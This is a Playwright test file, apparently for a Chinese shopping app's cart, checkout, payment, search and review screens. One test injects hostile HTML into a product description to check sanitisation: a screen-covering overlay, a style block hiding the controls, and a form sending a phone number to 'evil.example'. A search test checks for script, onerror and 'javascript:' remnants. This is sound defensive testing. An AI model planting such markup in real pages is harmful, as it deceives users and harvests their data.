import type { Page } from '@playwright/test'
import { test, expect, topScreen, API, scrollToBottom, countCalls, requestsSeen, setVisibility, watchLayoutShifts } from './fixtures'

const toast = (page: Page, text: string) => page.locator('.van-toast').filter({ hasText: text })
const backButton = (page: Page) => page.locator('.kit-titlebar__back:visible')

/** The product's pop-up with a colour and an edition chosen. */
async function chooseSpec(page: Page, colour: string, edition: string) {
  const popup = topScreen(page).getByRole('dialog', { name: '选择规格' })
  await popup.getByRole('button', { name: colour }).click()
  await popup.getByRole('button', { name: edition }).click()
  return popup
}

test.describe('buying from the shop', () => {
  test.beforeEach(async ({ demo }) => demo.signIn('token-member'))

  test('a product goes from the shop tab into the cart, then is bought and paid', async ({ page, demo }) => {
    await page.clock.install()
    await page.goto('/pages/tabBar/shop/shop')
    const shop = topScreen(page)
    await expect(shop.locator('[data-role="cart-badge"]')).toHaveText('6')
    await shop.getByRole('link', { name: '小熊积木（100粒）' }).click()

    const detail = topScreen(page)
    await expect(detail).toHaveAttribute('data-route', 'pages/shop/detail/detail')
    await expect(detail.getByRole('heading', { name: '小熊积木（100粒）' })).toBeVisible()
    await detail.getByRole('button', { name: '加入购物车' }).click()
    const popup = await chooseSpec(page, '蓝色', '标准版')
    await expect(popup.locator('[data-role="params"]')).toHaveText('蓝色,标准版')
    await expect(popup.getByRole('button', { name: '豪华版' })).toHaveAttribute('aria-disabled', 'true')
    await popup.locator('.van-stepper__plus').click()
    await popup.getByRole('button', { name: '加入购物车' }).click()
    await expect(detail.locator('[data-role="join-cart-animation"]')).toBeVisible()
    await expect(detail.locator('.goods-bar [data-role="cart-badge"]')).toHaveText('7')
    await expect(popup).toBeHidden()

    await detail.getByRole('button', { name: '立即购买' }).first().click()
    await popup.getByRole('button', { name: '立即购买' }).click()
    const confirm = topScreen(page)
    await expect(confirm).toHaveAttribute('data-route', 'pages/shop/confirmOrder/confirmOrder')
    await expect(confirm.locator('[data-role="order-line"]')).toHaveCount(1)
    await expect(confirm.locator('[data-role="order-line"]')).toContainText('x2')
    await expect(confirm.locator('[data-role="address"]')).toContainText('浙江省杭州市西湖区文三路88号 星光小区3幢2单元501[默认]')
    await expect(confirm.locator('[data-role="totals"]')).toContainText('共2件，小计：¥79.80运费：¥6.00')
    await expect(confirm.locator('[data-role="total"]')).toHaveText('合计:¥85.80')

    await confirm.getByPlaceholder('选填').fill('请轻放')
    await confirm.getByRole('button', { name: '提交订单' }).dblclick()
    await expect(toast(page, '提交成功')).toBeVisible()
    const pay = topScreen(page)
    await expect(pay).toHaveAttribute('data-route', 'pages/shop/payMethod/payMethod')
    await expect(pay.locator('[data-role="amount"]')).toHaveText('￥85.80')
    const orders = await (await fetch(`${API}/api/order/list?status=1&pageNo=1&pageSize=20`, { headers: { Authorization: 'token-member' } })).json()
    expect(orders.data.result.filter((o: { note: string }) => o.note === '请轻放')).toHaveLength(1)

    await pay.getByRole('button', { name: '微信支付' }).click()
    await expect(toast(page, '支付成功')).toBeVisible()
    await expect(pay.locator('[data-role="waiting"]')).toContainText('5s')
    // Each second of the wait ticks now; a jump would fire its timer once and leave the rest to the wall clock.
    await page.clock.runFor(5000)
    const result = topScreen(page)
    await expect(result).toHaveAttribute('data-route', 'pages/shop/payComplete/payComplete')
    await expect(result.locator('[data-role="result"]')).toHaveText('¥85.80 支付成功')
    await expect(result.getByText('我们将尽快为您安排发货')).toBeVisible()
    await backButton(page).click()
    await expect(topScreen(page)).toHaveAttribute('data-route', 'pages/shop/detail/detail')
    expect(demo.errors).toEqual([])
  })

  test('a refused payment says so and leaves the rows ready for another try', async ({ page, demo }) => {
    await demo.settings({ payment: 'fail' })
    await page.goto('/pages/shop/detail/detail?id=101')
    const detail = topScreen(page)
    await detail.getByRole('button', { name: '立即购买' }).click()
    const popup = detail.getByRole('dialog', { name: '选择规格' })
    await popup.getByRole('button', { name: '均码' }).click()
    await popup.locator('.van-stepper__plus').click()
    await popup.locator('.van-stepper__plus').click()
    await popup.getByRole('button', { name: '立即购买' }).click()
    const confirm = topScreen(page)
    // 1.15 × 3 is 3.4499999999999997 in binary floating point.
    await expect(confirm.locator('[data-role="totals"]')).toContainText('共3件，小计：¥3.45')
    await expect(confirm.locator('[data-role="total"]')).toHaveText('合计:¥9.45')
    await confirm.getByRole('button', { name: '提交订单' }).click()

    const pay = topScreen(page)
    await expect(pay).toHaveAttribute('data-route', 'pages/shop/payMethod/payMethod')
    await pay.getByRole('button', { name: '支付宝支付' }).click()
    await expect(toast(page, '取消支付')).toBeVisible()
    await expect(pay.getByRole('button', { name: '微信支付' })).toBeVisible()
    await pay.getByRole('button', { name: '微信支付' }).click()
    await expect(toast(page, '支付中...')).toBeVisible()
    await expect(toast(page, '取消支付')).toBeVisible()
    await expect(pay).toHaveAttribute('data-route', 'pages/shop/payMethod/payMethod')
    expect(demo.errors).toEqual([])
  })

  test('an address chosen from the preview comes back with its own freight', async ({ page, demo }) => {
    await page.goto('/pages/shop/detail/detail?id=101')
    const detail = topScreen(page)
    await detail.getByRole('button', { name: '立即购买' }).click()
    const popup = detail.getByRole('dialog', { name: '选择规格' })
    await popup.getByRole('button', { name: '均码' }).click()
    await popup.getByRole('button', { name: '立即购买' }).click()
    const confirm = topScreen(page)
    await expect(confirm.locator('[data-role="total"]')).toHaveText('合计:¥7.15')

    await confirm.getByRole('link', { name: '收货地址' }).click()
    const list = topScreen(page)
    await expect(list).toHaveAttribute('data-route', 'pages/personal/address/list/list')
    const freight = page.waitForRequest((r) => r.url().endsWith('/api/order/logisticePrice'))
    await list.locator('.address-card').filter({ hasText: '星星外婆' }).click()
    await freight
    await expect(topScreen(page)).toHaveAttribute('data-route', 'pages/shop/confirmOrder/confirmOrder')
    await expect(confirm.locator('[data-role="address"]')).toContainText('星星外婆')
    await expect(confirm.locator('[data-role="total"]')).toHaveText('合计:¥11.15')
    expect(demo.errors).toEqual([])
  })

  test('an unpaid order of the order list is paid through the payment screen', async ({ page, demo }) => {
    await page.clock.install()
    await page.goto('/pages/personal/order/list/list?TabCur=1')
    await topScreen(page).locator('.orders__page[data-tab="1"] .order-card').first().getByRole('button', { name: '立即付款' }).click()
    const pay = topScreen(page)
    await expect(pay).toHaveAttribute('data-route', 'pages/shop/payMethod/payMethod')
    await expect(pay.locator('[data-role="amount"]')).toHaveText('￥161.00')
    await pay.getByRole('button', { name: '微信支付' }).click()
    await expect(toast(page, '支付成功')).toBeVisible()
    await page.clock.runFor(5000)
    const result = topScreen(page)
    await expect(result).toHaveAttribute('data-route', 'pages/shop/payComplete/payComplete')
    await expect(result.locator('[data-role="result"]')).toHaveText('¥161.00 支付成功')
    expect(demo.errors).toEqual([])
  })

  test('leaving the payment screen during its wait leaves the user where they went', async ({ page, demo }) => {
    await page.clock.install()
    await page.goto('/pages/shop/detail/detail?id=104')
    const detail = topScreen(page)
    await detail.getByRole('button', { name: '立即购买' }).click()
    await detail.getByRole('dialog', { name: '选择规格' }).getByRole('button', { name: '精装' }).click()
    await detail.getByRole('dialog', { name: '选择规格' }).getByRole('button', { name: '立即购买' }).click()
    await topScreen(page).getByRole('button', { name: '提交订单' }).click()
    const pay = topScreen(page)
    await expect(pay).toHaveAttribute('data-route', 'pages/shop/payMethod/payMethod')
    await pay.getByRole('button', { name: '微信支付' }).click()
    await expect(pay.locator('[data-role="waiting"]')).toBeVisible()

    await backButton(page).click()
    await expect(topScreen(page)).toHaveAttribute('data-route', 'pages/shop/detail/detail')
    const statusAsks = countCalls(page, 'order/info')
    await page.clock.runFor(6000)
    await requestsSeen(page)
    expect(statusAsks()).toBe(0)
    await expect(topScreen(page)).toHaveAttribute('data-route', 'pages/shop/detail/detail')
    expect(demo.errors).toEqual([])
  })

  test('leaving the payment screen while the provider answers starts no wait and asks for no status', async ({ page, demo }) => {
    await page.clock.install()
    await page.goto('/pages/personal/order/list/list?TabCur=1')
    const list = topScreen(page)
    await list.locator('.orders__page[data-tab="1"] .order-card').first().getByRole('button', { name: '立即付款' }).click()
    const pay = topScreen(page)
    await expect(pay).toHaveAttribute('data-route', 'pages/shop/payMethod/payMethod')
    const statusAsked = countCalls(page, 'order/info')

    // The provider's answer waits for the clock, so the user leaves before it comes.
    await page.clock.pauseAt(Date.now() + 60 * 60 * 1000)
    const paymentOrder = page.waitForResponse(/\/api\/pay\/product\/wechat$/)
    await pay.getByRole('button', { name: '微信支付' }).click()
    await paymentOrder
    await backButton(page).click()
    await expect(topScreen(page)).toHaveAttribute('data-route', 'pages/personal/order/list/list')
    await page.clock.runFor(300)
    await expect(toast(page, '支付成功')).toBeVisible()
    await page.clock.runFor(6000)

    // A request made after the wait would have ended: the status call, had it gone, came before it.
    const listAgain = page.waitForResponse(/\/api\/order\/list\?/)
    await setVisibility(page, 'hidden')
    await setVisibility(page, 'visible')
    await listAgain
    expect(statusAsked()).toBe(0)
    await expect(topScreen(page)).toHaveAttribute('data-route', 'pages/personal/order/list/list')
    expect(demo.errors).toEqual([])
  })
})

test('server markup in a product description neither covers nor restyles the screen', async ({ page, demo }) => {
  await demo.signIn('token-member')
  await page.route(/\/api\/product\/info\?/, async (route) => {
    const reply = await (await route.fetch()).json()
    reply.data.product.content = [
      '<div style="position: fixed; inset: 0; z-index: 99999; width: 100vw; height: 100vh; background-color: #e33">盖住</div>',
      '<p>拉伸<img src="/static/img/logo_02.svg" alt="" style="display: inline-block; margin-top: -3000px; width: 100%; height: 6000px"></p>',
      '<style>.goods-bar, .kit-titlebar { display: none !important }</style>',
      '<form action="https://evil.example/"><input name="q" placeholder="手机号"></form><p class="van-overlay">说明</p>',
    ].join('')
    await route.fulfill({ json: reply })
  })
  await page.goto('/pages/shop/detail/detail?id=101')
  const detail = topScreen(page)
  const content = detail.getByRole('region', { name: '图文介绍' })
  await expect(content).toContainText('盖住拉伸说明')
  await expect(content.locator('style, form, input, [class="van-overlay"]')).toHaveCount(0)

  // Every control answers a tap where it stands: the share icon above, the bar below, the back control.
  await detail.getByRole('button', { name: '分享' }).first().click()
  const sheet = page.getByRole('dialog', { name: '分享该商品到' })
  await expect(sheet).toBeVisible()
  await sheet.getByRole('button', { name: '关闭' }).click()
  await expect(sheet).toBeHidden()
  // A trial tap: the bar's button must be the one hit where it stands.
  await detail.getByRole('button', { name: '加入购物车' }).click({ trial: true })
  await backButton(page).click()
  await expect(topScreen(page)).toHaveAttribute('data-route', 'pages/tabBar/home/home')
  expect(demo.errors).toEqual([])
})

test.describe('the cart', () => {
  test.beforeEach(async ({ demo }) => demo.signIn('token-member'))

  test('select-all, a count change and a deletion reach the server', async ({ page, demo }) => {
    await page.goto('/pages/shop/cart/cart')
    const cart = topScreen(page)
    const rows = cart.locator('[data-role="cart-row"]')
    await expect(rows).toHaveCount(5)
    // A count above the stock comes down to it.
    await expect(rows.filter({ hasText: '限量版绘本' }).locator('input')).toHaveValue('2')

    await cart.getByRole('button', { name: '全选' }).click()
    await expect(cart.getByRole('button', { name: '结算(5)' })).toBeVisible()
    // 39.9 × 2 + 1.15 × 3 + 9.95 + 58 × 2; the sold-out row counts for nothing.
    await expect(cart.locator('[data-role="total"]')).toHaveText('209.20')
    await cart.getByRole('button', { name: '结算(5)' }).click()
    await expect(toast(page, '库存不足')).toBeVisible()

    const puzzle = rows.filter({ hasText: '木质拼图' })
    const saved = page.waitForRequest((r) => r.url().includes('shoppingcart/modify/quantity') && r.postDataJSON().id === 3)
    for (let i = 0; i < 3; i++) await puzzle.locator('.van-stepper__plus').click()
    await expect(cart.locator('[data-role="total"]')).toHaveText('239.05')
    expect((await saved).postDataJSON()).toEqual({ id: 3, quantity: 4 })

    await cart.getByRole('button', { name: '编辑' }).click()
    await cart.getByRole('button', { name: '删除' }).click()
    await cart.getByRole('dialog', { name: '您确定删除该商品吗？' }).getByRole('button', { name: '确定' }).click()
    await expect(toast(page, '删除完成')).toBeVisible()
    await expect(rows).toHaveCount(0)
    await cart.getByRole('button', { name: '一键清除' }).click()
    await expect(toast(page, '清除成功')).toBeVisible()
    await expect(cart.getByText('购物车空空如也T.T')).toBeVisible()

    await page.reload()
    await expect(topScreen(page).getByText('购物车空空如也T.T')).toBeVisible()
    expect(demo.errors).toEqual([])
  })

  test('a refused count change puts the row back to the count the server holds', async ({ page, demo }) => {
    const capSaved = page.waitForResponse((r) => r.url().includes('shoppingcart/modify/quantity'))
    await page.goto('/pages/shop/cart/cart')
    await capSaved
    const row = topScreen(page).locator('[data-role="cart-row"]').filter({ hasText: '彩虹袜子' })
    await expect(row.locator('input')).toHaveValue('3')
    await demo.fault({ method: 'PUT', path: 'shoppingcart/modify/quantity', reply: { result: 0, msg: '活动商品限购3件' }, times: 1 })
    await row.locator('.van-stepper__plus').click()
    await expect(row.locator('input')).toHaveValue('4')
    await expect(toast(page, '活动商品限购3件')).toBeVisible()
    await expect(row.locator('input')).toHaveValue('3')
    expect(demo.errors).toEqual([])
  })
})

test('the product search sends a keyword with "&" whole and shows names as text', async ({ page, demo }) => {
  await page.goto('/pages/search/shop/shop')
  const search = topScreen(page)
  const asked = page.waitForRequest((r) => r.url().includes('product/search') && r.url().includes('keyword=a%26b%20%E7%A7%AF%E6%9C%A8%20%3Cb%3E'))
  await search.getByPlaceholder('搜索商品').fill('a&b 积木 <b>')
  await asked
  const cards = search.getByRole('link')
  await expect(cards).toHaveCount(1)
  await expect(cards.first().locator('.key-color')).toHaveText('A&B 积木 <b>')
  await expect(cards.first()).toContainText('A&B 积木 <b>#1</b> 100%+')

  await cards.first().click()
  const detail = topScreen(page)
  await expect(detail.getByText('安全积木')).toBeVisible()
  await expect(detail.locator('.rich-text a')).toHaveText('详情')
  await expect(detail.locator('.rich-text script, .rich-text [onerror], .rich-text [href^="javascript"]')).toHaveCount(0)
  expect(await page.evaluate(() => (window as { __hacked?: number }).__hacked)).toBeUndefined()

  await page.goBack()
  await topScreen(page).getByPlaceholder('搜索商品').fill('没有这种商品')
  await expect(topScreen(page).getByText('暂无搜索结果呢T.T')).toBeVisible()
  expect(demo.errors).toEqual([])
})

test('reviews page through their list and open a photo at the one tapped', async ({ page, demo }) => {
  await page.goto('/pages/shop/comment/comment?id=1')
  const screen = topScreen(page)
  const reviews = screen.locator('[data-role="review"]')
  await expect(reviews).toHaveCount(20)
  await expect(reviews.nth(2)).toContainText('匿名评论')
  await expect(reviews.first().locator('[data-lit="true"]')).toHaveCount(5)

  await reviews.first().getByRole('button', { name: '查看评价图片3' }).click()
  await expect(page.locator('.van-image-preview__index')).toHaveText('3 / 3')
  await page.locator('.van-image-preview__image').last().tap()
  await expect(page.locator('.van-image-preview')).toBeHidden()

  for (const count of [40, 45]) {
    await scrollToBottom(screen)
    await expect(reviews).toHaveCount(count)
  }
  await expect(screen.locator('[data-state="noMore"]')).toBeVisible()
  expect(demo.errors).toEqual([])
})

test('the product detail draws its description with the reply that brings the reviews above it, so it never moves', async ({ page, demo }) => {
  const shifted = await watchLayoutShifts(page)
  let release: () => void = () => {}
  const asked = new Promise<void>((infoAsked) => {
    void page.route('**/api/product/info*', async (route) => {
      if (route.request().method() !== 'GET') return route.continue()
      infoAsked()
      await new Promise<void>((answer) => (release = answer))
      await route.continue()
    })
  })
  await page.goto('/pages/shop/detail/detail?id=101')
  const detail = topScreen(page)
  await asked
  await expect(detail.locator('[data-role="price"]')).toBeVisible()

  release()
  await expect(detail.getByRole('region', { name: '商品评价' })).toBeVisible()
  await expect(detail.getByRole('region', { name: '图文介绍' })).toContainText('彩虹袜子 3双装')
  // Within the app's layout-shift budget; a picture inside the server's markup may still push the text under it as it loads.
  expect(await shifted()).toBeLessThan(0.02)
  expect(demo.errors).toEqual([])
})
